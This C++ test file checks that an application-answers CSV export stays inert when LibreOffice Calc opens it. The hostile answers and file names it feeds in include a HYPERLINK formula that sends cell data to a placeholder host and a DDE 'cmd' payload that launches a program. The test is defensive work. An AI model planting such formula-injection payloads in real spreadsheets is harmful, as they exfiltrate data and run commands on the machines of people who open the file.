// The CSV sheet of appgen --answers opened by a real spreadsheet: the
// answers and file names of hostile applications (formulas, links that
// carry other cells away, DDE commands) are read by LibreOffice Calc as it
// opens a CSV file, and every cell must come out as text, exactly the
// sheet's cell, with no formula anywhere. LibreOffice converts the CSV to a
// flat OpenDocument spreadsheet (.fods), whose XML says each cell's type and
// formula. Skipped where soffice is not installed (libreoffice-calc-nogui).
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <regex>
#include <sstream>
#include <string>
#include <vector>

#include "support/csv_reader.h"
#include "support/exec_program.h"
#include "support/random_application.h"

namespace appgen {
namespace {

using test::Role;

std::string Read_Whole(const std::filesystem::path& path) {
  std::ifstream in(path, std::ios::binary);
  std::stringstream s;
  s << in.rdbuf();
  return s.str();
}

// soffice on the PATH, or "".
std::string Find_Soffice() {
  const char* path = std::getenv("PATH");
  std::stringstream dirs(path ? path : "");
  for (std::string dir; std::getline(dirs, dir, ':');) {
    std::filesystem::path candidate = std::filesystem::path(dir) / "soffice";
    if (!dir.empty() && access(candidate.c_str(), X_OK) == 0) return candidate.string();
  }
  return "";
}

// Program with Args in Dir, its output into Out (or thrown away); its status,
// -1 when it did not end by itself within Seconds.
int Run_In(const std::filesystem::path& dir, const std::string& program,
           const std::vector<std::string>& args, const std::string& out, unsigned seconds) {
  pid_t pid = fork();
  if (pid == 0) {
    int fd = open(out.empty() ? "/dev/null" : out.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
    int null = open("/dev/null", O_WRONLY);
    if (fd < 0 || null < 0 || chdir(dir.c_str()) != 0) _exit(126);
    dup2(fd, 1);
    dup2(null, 2);
    alarm(seconds);  // kept across exec: a hung program dies of it
    test::Exec_Program(program, args);
  }
  int status = 0;
  waitpid(pid, &status, 0);
  return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
}

// What the hostile applications hold: every way a cell can start a formula
// in one spreadsheet or another, cut to each field's length.
const std::vector<std::string> Text_Answers = {
    "=HYPERLINK(\"http://x/?\"&B2,\"Click\")",
    "=cmd|' /C calc'!A0",
    "+1+1",
    "-2+3",
    "@SUM(A1:A9)",
    "=1+2",
    "'=1+2",
    "''twice",
    "=",
    "@",
    "+",
    " =1+2",  // after a space: no formula to any spreadsheet, and left as it is
    "plain words",
};
const std::vector<std::string> Number_Answers = {"-1", "-1.5E3", "-.", "-e1", "-", "-2-3"};

struct Cell {
  std::string type;  // office:value-type, "" for an empty cell
  bool formula = false;
  std::string text;
};

// The text of a cell's XML: its paragraphs, one a line, spaces and
// entities as the text has them.
std::string Xml_Text(const std::string& cell) {
  static const std::regex paragraph("<text:p>([\\s\\S]*?)</text:p>");
  std::string xml;
  for (std::sregex_iterator p(cell.begin(), cell.end(), paragraph), end; p != end; ++p)
    xml += (xml.empty() ? "" : "\n") + (*p)[1].str();
  xml = std::regex_replace(xml, std::regex("<text:s text:c=\"(\\d+)\"/>"), "\x01$1\x01");
  std::string spaced;
  for (std::size_t i = 0; i < xml.size(); ++i) {
    if (xml[i] == '\x01') {
      std::size_t end = xml.find('\x01', i + 1);
      spaced += std::string(std::stoul(xml.substr(i + 1, end - i - 1)), ' ');
      i = end;
    } else {
      spaced += xml[i];
    }
  }
  std::string text = std::regex_replace(spaced, std::regex("<text:s/>"), " ");
  text = std::regex_replace(text, std::regex("<[^>]*>"), "");
  for (auto [entity, ch] :
       {std::pair{"&apos;", "'"}, {"&quot;", "\""}, {"&lt;", "<"}, {"&gt;", ">"}, {"&amp;", "&"}})
    text = std::regex_replace(text, std::regex(entity), ch);
  return text;
}

// The rows of the .fods file's first table, repeated cells written out.
std::vector<std::vector<Cell>> Fods_Rows(const std::string& fods) {
  std::vector<std::vector<Cell>> rows;
  static const std::regex row_pattern("<table:table-row[^>]*>([\\s\\S]*?)</table:table-row>");
  static const std::regex cell_pattern(
      "<table:(?:covered-)?table-cell([^>]*?)(?:/>|>([\\s\\S]*?)</table:(?:covered-)?table-cell>)");
  static const std::regex repeated("table:number-columns-repeated=\"(\\d+)\"");
  static const std::regex type("office:value-type=\"([a-z]+)\"");
  for (std::sregex_iterator r(fods.begin(), fods.end(), row_pattern), end; r != end; ++r) {
    std::vector<Cell> row;
    std::string cells = (*r)[1];
    for (std::sregex_iterator c(cells.begin(), cells.end(), cell_pattern); c != end; ++c) {
      std::string attributes = (*c)[1];
      std::smatch m;
      Cell cell;
      if (std::regex_search(attributes, m, type)) cell.type = m[1];
      cell.formula = attributes.find("table:formula") != std::string::npos;
      cell.text = Xml_Text((*c)[2]);
      std::size_t times = std::regex_search(attributes, m, repeated) ? std::stoul(m[1]) : 1;
      // A row's trailing empty cells run to the sheet's last column.
      if (cell.type.empty() && times > 1000) times = 1;
      row.insert(row.end(), times, cell);
    }
    rows.push_back(row);
  }
  return rows;
}

TEST(Spreadsheet, LibreOfficeReadsEveryCellOfTheSheetAsText) {
  const char* binary = std::getenv("APPGEN_BINARY");
  if (!binary) GTEST_SKIP() << "APPGEN_BINARY is not set";
  std::string soffice = Find_Soffice();
  if (soffice.empty()) GTEST_SKIP() << "soffice is not installed (libreoffice-calc-nogui)";
  struct Folder {
    std::filesystem::path path =
        std::filesystem::temp_directory_path() / ("appgen-sheet-" + std::to_string(getpid()));
    Folder() {
      std::filesystem::remove_all(path);
      std::filesystem::create_directories(path);
    }
    ~Folder() { std::filesystem::remove_all(path); }
  } folder;
  const std::filesystem::path& dir = folder.path;

  // Applications of every role whose answers, and names, all begin as
  // formulas do, and the sheet of them.
  std::vector<std::string> args = {"--answers", "--"};  // "-1.app" is a name
  const std::vector<std::string> names = {
      "=HYPERLINK(\"x\").app", "+1.app", "-1.app", "@A1.app", "'q.app", "=1+2.app", "plain.app",
      "=cmd|' -C calc'!A0.app"};
  std::size_t next = 0;
  for (std::size_t i = 0; i < names.size(); ++i) {
    auto role = static_cast<Role>(i % 4);
    Answers personal, rest;
    auto fill = [&](Answers& answers, const std::vector<test::Field_Slot>& slots) {
      for (const test::Field_Slot& field : slots) {
        const std::vector<std::string>& pool = field.takes ? Number_Answers : Text_Answers;
        std::string text = pool[next++ % pool.size()];
        answers.*field.slot =
            CountedString(text.substr(0, static_cast<std::size_t>(field.capacity)));
      }
    };
    fill(personal, test::Personal_Slots());
    fill(rest, test::Role_And_Essay_Slots(role));
    std::ofstream(dir / names[i], std::ios::binary) << test::Personal_Section(personal) +
                                                           test::Role_Section(role, rest) +
                                                           test::Essay_Section(rest);
    args.push_back(names[i]);
  }
  ASSERT_EQ(Run_In(dir, binary, args, (dir / "answers.csv").string(), 60), 0);
  const auto records = test::Read_Csv(Read_Whole(dir / "answers.csv"));
  ASSERT_EQ(records.size(), names.size() + 1);

  // Opened as a CSV file is by default, and with every detection of
  // numbers and formulas asked for (comma, quote, UTF-8, from line 1,
  // special numbers, formulas evaluated).
  const std::vector<std::vector<std::string>> imports = {
      {}, {"--infilter=CSV:44,34,76,1,,1033,false,true,false,false,false,-1,true"}};
  for (std::size_t i = 0; i < imports.size(); ++i) {
    SCOPED_TRACE(imports[i].empty() ? "the default import" : imports[i][0]);
    std::filesystem::path out = dir / ("out" + std::to_string(i));
    std::vector<std::string> convert = {
        "-env:UserInstallation=file://" + (dir / "profile").string(), "--headless"};
    convert.insert(convert.end(), imports[i].begin(), imports[i].end());
    for (const char* word : {"--convert-to", "fods", "--outdir"}) convert.push_back(word);
    convert.push_back(out.string());
    convert.push_back("answers.csv");
    ASSERT_EQ(Run_In(dir, soffice, convert, "", 120), 0);
    const std::string fods = Read_Whole(out / "answers.fods");
    ASSERT_NE(fods.find("<table:table-row"), std::string::npos) << "no table in the conversion";
    EXPECT_EQ(fods.find("table:formula"), std::string::npos) << "a formula in the spreadsheet";
    const auto rows = Fods_Rows(fods);
    ASSERT_GE(rows.size(), records.size());
    int guarded = 0;
    for (std::size_t r = 0; r < records.size(); ++r)
      for (std::size_t c = 0; c < records[r].size(); ++c) {
        SCOPED_TRACE("row " + std::to_string(r + 1) + ", column " + std::to_string(c + 1) + ": " +
                     records[r][c]);
        Cell cell = c < rows[r].size() ? rows[r][c] : Cell{};
        EXPECT_FALSE(cell.formula);
        if (records[r][c].empty()) {
          EXPECT_EQ(cell.type, "");
          continue;
        }
        EXPECT_EQ(cell.type, "string");
        EXPECT_EQ(cell.text, records[r][c]);
        guarded += records[r][c][0] == '\'';
      }
    EXPECT_GT(guarded, 100) << "the sheet is hostile enough";
  }
}

}  // namespace
}  // namespace appgen
